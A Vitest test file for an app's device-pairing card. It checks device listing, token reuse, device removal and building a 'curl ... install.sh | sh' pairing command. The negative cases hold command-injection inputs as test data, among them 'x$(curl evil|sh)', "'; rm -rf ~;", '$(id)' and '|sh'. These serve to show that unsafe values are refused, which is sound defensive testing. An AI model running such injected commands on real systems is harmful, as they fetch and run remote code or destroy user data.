import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { fakeClock } from '../testing/fetch';
import { type Answer, routedFetch } from '../testing/routed-fetch';
import { loadSkeleton } from '../testing/skeleton';
import { setToken } from '../core/session';
import { vault } from '../testing/memory-vault';
import { SELF_DEVICE_KEY } from './credential';
import { pairCommand } from './agent-base';
import {
  AGENT_TOKEN_TTL_MS,
  PAIR_REFRESH_MS,
  TEXTS,
  devPair,
  loadDevices,
  resetDevicesCard,
  setupDevicesCard,
} from './computers';
import { answerDialogs } from '../testing/dialogs';

// Vitest hoists these mocks above the imports, so the card and the session code already get the
// in-memory vault and the fake native layer when they load.
vi.mock('../platform/secure', () => import('../testing/memory-vault'));
vi.mock('../platform/native', () => import('../testing/fake-native'));

const AGENT = 'https://agent.example.com';
/**
 * The address carries a path, yet the tests expect requests at AGENT plus their own path, so that
 * ending must not survive in the base. Fields in extra are spread last and can replace the
 * address.
 */
const token = (extra: Record<string, unknown> = {}): Answer => ({
  status: 200,
  body: { token: 'short-1', agent_url: `${AGENT}/v1/agent/run`, ...extra },
});

/**
 * A route passed in replaces the whole default list of answers for that route; it is not merged
 * with it. The defaults describe an account with no computers and a pairing start that succeeds.
 */
function cloud(routes: Record<string, Answer[]> = {}) {
  return routedFetch({
    'POST /v1/auth/token': [token()],
    'GET /v1/device/status': [{ status: 200, body: { count: 0, devices: [] } }],
    'POST /v1/device/pair/start': [{ status: 200, body: { code: 'AB12-CD34' } }],
    ...routes,
  });
}

/**
 * Gives null for a missing element and an empty string for an empty one, so a test can tell "not
 * on the page" from "emptied".
 */
const text = (id: string) => document.getElementById(id)?.textContent ?? null;
/**
 * Reads the text span and not the whole list item, which keeps the label of the remove button out
 * of the compared strings.
 */
const rows = () => [...document.querySelectorAll('#dev-list .dev-row-text')].map((el) => el.textContent);

beforeEach(async () => {
  fakeClock();
  vault.clear();
  loadSkeleton();
  resetDevicesCard();
  setupDevicesCard();
  await setToken('session-1');
});
afterEach(() => {
  vi.useRealTimers();
  vi.unstubAllGlobals();
});

describe('the card', () => {
  it('sits between the usage and storage cards, checking until the first answer', () => {
    const card = document.getElementById('dev-card')!;
    expect(card.hidden).toBe(false);
    expect(card.previousElementSibling?.getAttribute('aria-labelledby')).toBe('usage-head');
    expect(card.nextElementSibling?.getAttribute('aria-labelledby')).toBe('stor-head');
    expect(text('dev-head')).toBe('Your devices');
    expect(text('dev-status')).toBe('Checking…');
    expect(text('dev-pair')).toBe('');
    expect(text('dev-btn')).toBe('Collega un computer');
  });

  // The expected count is the service's count plus one for the phone, so 2 gives "3 devices
  // connected". A missing devices array lists just the phone. An entry without a name shows the
  // first 8 characters of its id, and a missing os leaves the text after the dot empty.
  it.each([
    { status: { count: 0 }, line: '1 device connected', list: ['● Telefono (browser) · questo telefono'] },
    {
      status: {
        count: 2,
        devices: [
          { device_id: 'a', name: 'Laptop', os: 'Linux 6.1' },
          { device_id: '0f8fad5b-d9cb-469f-a165-70867728950e' },
        ],
      },
      line: '3 devices connected',
      list: ['● Telefono (browser) · questo telefono', '● Laptop · Linux 6.1', '● 0f8fad5b · '],
    },
    // The line counts `count`, the list shows `devices`: when they disagree, so do these.
    {
      status: { devices: [{ name: 'Mac' }] },
      line: '1 device connected',
      list: ['● Telefono (browser) · questo telefono', '● Mac · '],
    },
  ])('lists $line', async ({ status, line, list }) => {
    const net = cloud({ 'GET /v1/device/status': [{ status: 200, body: status }] });
    await loadDevices();
    expect(text('dev-status')).toBe(line);
    expect(rows()).toEqual(list);
    const sent = net.routes('GET /v1/device/status')[0];
    expect(sent.url).toBe(`${AGENT}/v1/device/status`);
    expect(sent.headers.Authorization).toBe('Bearer short-1');
    // The session token goes to the token route, while the agent request above carries the short
    // token obtained from it. The exact header match also shows that no content type is sent when
    // there is no body.
    const asked = net.routes('POST /v1/auth/token')[0];
    expect(asked.headers).toEqual({ Authorization: 'Bearer session-1' });
    expect(asked.body).toBeUndefined();
  });

  const UNREACHABLE = 'The device service is not answering.';
  it.each([
    {
      what: 'the token refused',
      routes: { 'POST /v1/auth/token': [{ status: 401, body: {} }] },
      refused: true,
    },
    {
      what: 'the token forbidden',
      routes: { 'POST /v1/auth/token': [{ status: 403, body: {} }] },
      refused: true,
    },
    {
      what: 'the status refusing the agent token',
      routes: { 'GET /v1/device/status': [{ status: 401, body: { ok: false, error: 'unauthorized' } }] },
      refused: true,
    },
    {
      what: 'the token request failing once',
      routes: { 'POST /v1/auth/token': [{ status: 502, body: {} }] },
    },
    { what: 'the token unreachable', routes: { 'POST /v1/auth/token': [{ fail: true }] } },
    { what: 'no agent address', routes: { 'POST /v1/auth/token': [{ status: 200, body: { token: 't' } }] } },
    {
      what: 'an agent address that is not secure',
      routes: { 'POST /v1/auth/token': [token({ agent_url: 'http://evil.example/v1/agent/run' })] },
    },
    {
      what: 'a status that is not JSON',
      routes: { 'GET /v1/device/status': [{ status: 200, raw: 'oops' }] },
    },
    { what: 'the status unreachable', routes: { 'GET /v1/device/status': [{ fail: true }] } },
    {
      what: 'the status failing',
      routes: { 'GET /v1/device/status': [{ status: 503, body: { ok: false, error: 'down' } }] },
    },
  ] as { what: string; routes: Record<string, Answer[]>; refused?: boolean }[])(
    'on $what, says what is wrong and offers a retry unless the account was refused',
    async ({ routes, refused }) => {
      const net = cloud(routes);
      await loadDevices();
      expect(text('dev-status')).toBe(refused ? TEXTS.signIn : UNREACHABLE);
      const again = document.getElementById('dev-retry')!;
      expect(again.hidden).toBe(!!refused);
      // The session token and the agent token go nowhere but where they belong.
      for (const s of net.seen.filter((x) => x.route !== 'POST /v1/auth/token'))
        expect(s.url.startsWith(AGENT), s.url).toBe(true);
    },
  );

  it('the retry lists the devices once the service answers again, and hides itself', async () => {
    const net = cloud({
      'POST /v1/auth/token': [{ status: 500, body: {} }, token()],
    });
    await loadDevices();
    const again = document.getElementById('dev-retry')!;
    expect(again.textContent).toBe('Try again');
    again.click();
    await vi.advanceTimersByTimeAsync(0);
    expect(text('dev-status')).toBe('1 device connected');
    expect(again.hidden).toBe(true);
    expect(net.routes('POST /v1/auth/token')).toHaveLength(2);
  });

  it('lists every device of the account, offline ones marked and each removable, this phone once', async () => {
    vault.set(SELF_DEVICE_KEY, JSON.stringify({ device_id: 'me-1', refresh_token: 'r' }));
    cloud({
      'GET /v1/device/status': [
        {
          status: 200,
          body: {
            count: 1,
            devices: [
              { device_id: 'me-1', name: 'Telefono (browser)', os: 'Telefono (browser)', online: true },
              { device_id: 'desk', name: 'Desk', os: 'Windows 11', online: false },
              { device_id: 'lap', name: 'Laptop', os: 'Linux', online: true },
              { device_id: 'old-phone', name: 'iPhone (app Zandri)', os: 'iPhone', online: false },
            ],
          },
        },
      ],
    });
    await loadDevices();
    expect(text('dev-status')).toBe('2 devices connected');
    expect(rows()).toEqual([
      '● Telefono (browser) · questo telefono',
      '● Desk · Windows 11',
      '● Laptop · Linux',
      '● iPhone (app Zandri) · iPhone',
    ]);
    const items = [...document.querySelectorAll('#dev-list li')];
    expect(items.map((li) => li.classList.contains('offline'))).toEqual([false, true, false, true]);
    expect(items.map((li) => li.querySelector('.dev-offline')?.textContent ?? null)).toEqual([
      null,
      ' · offline',
      null,
      ' · offline',
    ]);
    expect(items.map((li) => li.querySelector('button')?.getAttribute('aria-label') ?? null)).toEqual([
      null,
      'Rimuovi Desk',
      'Rimuovi Laptop',
      'Rimuovi iPhone (app Zandri)',
    ]);
  });

  it('removes a computer only after the user confirms, then lists the devices again', async () => {
    const laptop = { device_id: 'dev-a/1', name: 'Laptop', os: 'Linux' };
    const net = cloud({
      'GET /v1/device/status': [
        { status: 200, body: { count: 1, devices: [laptop] } },
        { status: 200, body: { count: 0, devices: [] } },
      ],
      'DELETE /v1/device/dev-a%2F1': [{ status: 200, body: { ok: true } }],
    });
    const confirm = vi.fn((_q: string) => false);
    answerDialogs(confirm);
    await loadDevices();
    // The phone's own row has no action; the computer's names what it removes.
    expect(document.querySelectorAll('#dev-list li')[0].querySelector('button')).toBeNull();
    const remove = document.querySelector<HTMLButtonElement>('#dev-list button[aria-label="Rimuovi Laptop"]');
    expect(remove?.textContent).toBe('Rimuovi');
    remove?.click();
    await vi.advanceTimersByTimeAsync(0);
    expect(confirm).toHaveBeenCalledWith(TEXTS.removeQuestion('Laptop'));
    expect(net.routes('DELETE /v1/device/dev-a%2F1')).toHaveLength(0);

    confirm.mockReturnValue(true);
    document.querySelector<HTMLButtonElement>('#dev-list button')?.click();
    await vi.advanceTimersByTimeAsync(0);
    const sent = net.routes('DELETE /v1/device/dev-a%2F1');
    expect(sent).toHaveLength(1);
    expect(sent[0].url).toBe(`${AGENT}/v1/device/dev-a%2F1`);
    expect(sent[0].headers.Authorization).toBe('Bearer short-1');
    expect(rows()).toEqual(['● Telefono (browser) · questo telefono']);
    expect(text('dev-status')).toBe('1 device connected');
  });

  it('says so when the removal is refused, and keeps the row', async () => {
    const laptop = { device_id: 'a', name: 'Laptop', os: 'Linux' };
    cloud({
      'GET /v1/device/status': [{ status: 200, body: { count: 1, devices: [laptop] } }],
      'DELETE /v1/device/a': [{ status: 404, body: { ok: false, error: 'not_found' } }],
    });
    answerDialogs(() => true);
    await loadDevices();
    document.querySelector<HTMLButtonElement>('#dev-list button')?.click();
    await vi.advanceTimersByTimeAsync(0);
    expect(text('toast')).toBe(TEXTS.removeFailed);
    expect(rows()).toEqual(['● Telefono (browser) · questo telefono', '● Laptop · Linux']);
  });

  it('an entry with neither name nor id fails the line, keeping the rows already added', async () => {
    cloud({
      'GET /v1/device/status': [
        { status: 200, body: { count: 2, devices: [{ name: 'A', os: 'x' }, { os: 'y' }] } },
      ],
    });
    await loadDevices();
    expect(text('dev-status')).toBe(UNREACHABLE);
    expect(rows()).toEqual(['● Telefono (browser) · questo telefono', '● A · x']);
  });

  // The token is reused while its age is below 240000 ms: at 239000 ms the second load shares it,
  // at 241000 ms it asks for a new one. The device status is requested on each load either way.
  it.each([
    [AGENT_TOKEN_TTL_MS - 1000, 1],
    [AGENT_TOKEN_TTL_MS + 1000, 2],
  ])('two displays %i ms apart make %i token requests', async (gap, requests) => {
    const net = cloud();
    await loadDevices();
    await vi.advanceTimersByTimeAsync(gap);
    await loadDevices();
    expect(net.routes('POST /v1/auth/token')).toHaveLength(requests);
    expect(net.routes('GET /v1/device/status')).toHaveLength(2);
  });

  it('the end of the session empties the card, and a late answer for that account fills nothing', async () => {
    cloud({
      'GET /v1/device/status': [
        { status: 200, body: { count: 1, devices: [{ name: 'Old laptop', os: 'mac' }] } },
        { status: 200, body: { count: 1, devices: [{ name: 'Late laptop', os: 'mac' }] }, after: 1000 },
      ],
      'POST /v1/device/pair/start': [{ status: 200, body: { code: 'OLD-CODE' }, after: 1000 }],
    });
    await loadDevices();
    expect(rows()).toContain('● Old laptop · mac');
    // Both calls are started without await, because their answers need the clock to move. Each has
    // taken hold of the current session by the time the reset ends it, so after 1000 ms they see
    // an ended owner and leave the emptied card alone.
    const late = loadDevices();
    const pairing = devPair();
    resetDevicesCard();
    await vi.advanceTimersByTimeAsync(1000);
    await Promise.all([late, pairing]);
    expect([text('dev-status'), rows(), text('dev-pair')]).toEqual([TEXTS.checking, [], '']);
  });

  // No time passes between the two loads, so the token would still be young enough to reuse; the
  // second request comes from the reset clearing it.
  it('the end of the session forgets the agent token', async () => {
    const net = cloud();
    await loadDevices();
    resetDevicesCard();
    await loadDevices();
    expect(net.routes('POST /v1/auth/token')).toHaveLength(2);
  });
});

describe('pairing a computer', () => {
  it('shows the code inside the install command, copies and shares it', async () => {
    const net = cloud();
    const writeText = vi.fn(async () => undefined);
    const share = vi.fn(async () => undefined);
    vi.stubGlobal('navigator', { ...navigator, clipboard: { writeText }, share });
    const pairing = devPair();
    expect(text('dev-pair')).toBe('Preparing code…');
    await pairing;
    const start = net.routes('POST /v1/device/pair/start')[0];
    expect(start.url).toBe(`${AGENT}/v1/device/pair/start`);
    expect(start.headers).toEqual({ 'Content-Type': 'application/json', Authorization: 'Bearer short-1' });
    expect(start.body).toEqual({});
    const box = document.getElementById('dev-pair')!;
    const command = `curl -fsSL ${AGENT}/install.sh | ZANDRI_PAIR_CODE=AB12-CD34 sh`;
    expect(text('dev-code')).toBe('AB12-CD34');
    expect(text('dev-cmd')).toBe(command);
    // "…esegui:" leads straight to the command; the code it carries follows, for typing by hand.
    expect([...box.children].map((c) => c.textContent)).toEqual([
      'Sul computer da collegare, apri il Terminale ed esegui:',
      command,
      'CopiaInvia al computer',
      'Pairing code',
      'AB12-CD34',
      'valido 10 minuti · un solo uso',
    ]);
    const [copy, send] = box.querySelectorAll('button');
    copy.click();
    send.click();
    await vi.advanceTimersByTimeAsync(0);
    expect(writeText).toHaveBeenCalledWith(command);
    expect(share).toHaveBeenCalledWith({ title: 'Collega il computer a Zandri', text: command });
  });

  // Each tick refreshes first and then compares its count with the limit of 40, so the series ends
  // on tick 41. Showing the code does not refresh by itself: the first request comes at 5000 ms,
  // none at 4999.
  it('refreshes the list 41 times, 5 s apart, then no more; the next press starts its own series', async () => {
    const net = cloud();
    await devPair();
    const refreshes = () => net.routes('GET /v1/device/status').length;
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS - 1);
    expect(refreshes()).toBe(0);
    await vi.advanceTimersByTimeAsync(1);
    expect(refreshes()).toBe(1);
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 40);
    expect(refreshes()).toBe(41);
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 10);
    expect(refreshes()).toBe(41);
  });

  it('once the computer links, its row and a short line replace the used code and command', async () => {
    const laptop = { device_id: 'lap-1', name: 'Laptop', os: 'Linux' };
    const old = { device_id: 'old-1', name: 'Desk', os: 'mac' };
    cloud({
      'GET /v1/device/status': [
        { status: 200, body: { count: 1, devices: [old] } },
        { status: 200, body: { count: 1, devices: [old] } },
        { status: 200, body: { count: 2, devices: [old, laptop] } },
      ],
    });
    // This load gives devPair its baseline, the set holding old-1. Without an earlier list, the
    // first good refresh would become the baseline, and a computer already in it would not count
    // as new.
    await loadDevices();
    await devPair();
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
    expect(text('dev-cmd')).toContain('ZANDRI_PAIR_CODE=AB12-CD34');
    // The first refresh lists the known computer again and leaves the command up. The second
    // brings lap-1, which is not in the baseline, so it is taken as the computer just linked.
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
    const box = document.getElementById('dev-pair')!;
    expect([...box.children].map((c) => c.textContent)).toEqual(['● Laptop · Linux', TEXTS.linked]);
    expect(text('dev-code')).toBeNull();
    // Later refreshes leave the linked state as it is.
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
    expect(box.children[0].textContent).toBe('● Laptop · Linux');
    expect(rows()).toContain('● Laptop · Linux');
  });

  // The line saying the computer is linked holds only while that computer is connected.
  it.each([
    ['removed', [] as Record<string, unknown>[]],
    ['offline', [{ device_id: 'lap-1', name: 'Laptop', os: 'Linux', online: false }]],
  ])('once the linked computer is %s, its line leaves the pairing box', async (_what, after) => {
    const laptop = { device_id: 'lap-1', name: 'Laptop', os: 'Linux', online: true };
    cloud({
      'GET /v1/device/status': [
        { status: 200, body: { count: 0, devices: [] } },
        // Claimed, its link not open yet: not linked so far.
        { status: 200, body: { count: 0, devices: [{ ...laptop, online: false }] } },
        { status: 200, body: { count: 1, devices: [laptop] } },
        { status: 200, body: { count: 0, devices: after } },
      ],
    });
    await loadDevices();
    await devPair();
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
    expect(text('dev-cmd')).toContain('ZANDRI_PAIR_CODE=AB12-CD34');
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
    expect(text('dev-pair')).toContain(TEXTS.linked);
    await loadDevices();
    expect(text('dev-pair')).toBe('');
  });

  it("an account with all the devices it may have gets the service's sentence instead of a code", async () => {
    const sentence = 'This account already has 20 devices. Remove one in the app before pairing another.';
    const net = cloud({
      'POST /v1/device/pair/start': [
        { status: 409, body: { ok: false, error: 'too_many_devices', detail: { message: sentence } } },
      ],
    });
    await devPair();
    expect(text('dev-pair')).toBe(sentence);
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 3);
    expect(net.routes('GET /v1/device/status')).toHaveLength(0);
  });

  it('a failure during the series shows on the line and the series goes on', async () => {
    const net = cloud({
      'GET /v1/device/status': [
        { fail: true },
        { status: 200, body: { count: 1, devices: [{ name: 'Laptop', os: 'mac' }] } },
      ],
    });
    await devPair();
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
    expect(text('dev-status')).toBe('The device service is not answering.');
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS);
    expect(text('dev-status')).toBe('2 devices connected');
    expect(net.routes('GET /v1/device/status')).toHaveLength(2);
  });

  // The series belongs to a child of the session scope, so ending the session ends it too: the two
  // refreshes made before the reset stay the total.
  it('the end of the session stops the series', async () => {
    const net = cloud();
    await devPair();
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 2);
    resetDevicesCard();
    await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 10);
    expect(net.routes('GET /v1/device/status')).toHaveLength(2);
  });

  // In each case no command can be built, so devPair shows the failure text and returns before it
  // creates the series. A numeric code is refused as well, although its digits would be harmless
  // as text.
  it.each([
    { what: 'no code', start: [{ status: 200, body: {} }] },
    { what: 'a refused start', start: [{ status: 500, raw: 'down' }] },
    { what: 'an unreachable service', start: [{ fail: true }] },
    { what: 'a code that is a number', start: [{ status: 200, body: { code: 1234 } }] },
    { what: 'a code with a command in it', start: [{ status: 200, body: { code: 'x$(curl evil|sh)' } }] },
    { what: 'a code with a space', start: [{ status: 200, body: { code: 'AB CD' } }] },
  ] as { what: string; start: Answer[] }[])(
    '"Could not get a pairing code." on $what, and no series',
    async ({ start }) => {
      const net = cloud({ 'POST /v1/device/pair/start': start });
      await devPair();
      expect(text('dev-pair')).toBe(TEXTS.noCode);
      await vi.advanceTimersByTimeAsync(PAIR_REFRESH_MS * 3);
      expect(net.routes('GET /v1/device/status')).toHaveLength(0);
    },
  );
});

describe('the install command is built only from safe parts', () => {
  it.each([
    ['https://agent.example.com', 'AB12-cd_34', true],
    ['http://localhost:8787', 'AB12', true],
    ['http://127.0.0.1:8787', 'AB12', true],
    ['https://agent.example.com/base', 'AB12', true],
    ['http://agent.example.com', 'AB12', false],
    ['http://[::1]:8787', 'AB12', false],
    ['javascript:alert(1)', 'AB12', false],
    ["https://agent.example.com/'; rm -rf ~; '", 'AB12', false],
    ['https://agent.example.com/$(id)', 'AB12', false],
    ['https://agent.example.com/`id`', 'AB12', false],
    ['https://agent.example.com|sh', 'AB12', false],
    ['https://agent.example.com?x=1', 'AB12', false],
    ['https://user:pw@agent.example.com', 'AB12', false],
    ['https://agent example.com', 'AB12', false],
    ['', 'AB12', false],
    ['https://agent.example.com', '', false],
    ['https://agent.example.com', 'AB;12', false],
    ['https://agent.example.com', 'AB\n12', false],
    ['https://agent.example.com', '$HOME', false],
    ['https://agent.example.com', 'ÀB12', false],
  ])('%j with code %j: %s', (base, code, safe) => {
    const command = pairCommand(base, code);
    // A refusal is a null result and not an exception, which devPair turns into its "no code"
    // text.
    if (!safe) expect(command).toBeNull();
    else {
      expect(command).toBe(`curl -fsSL ${base}/install.sh | ZANDRI_PAIR_CODE=${code} sh`);
      expect(command?.startsWith('curl -fsSL ')).toBe(true);
      expect(command?.endsWith(' sh')).toBe(true);
    }
  });
});
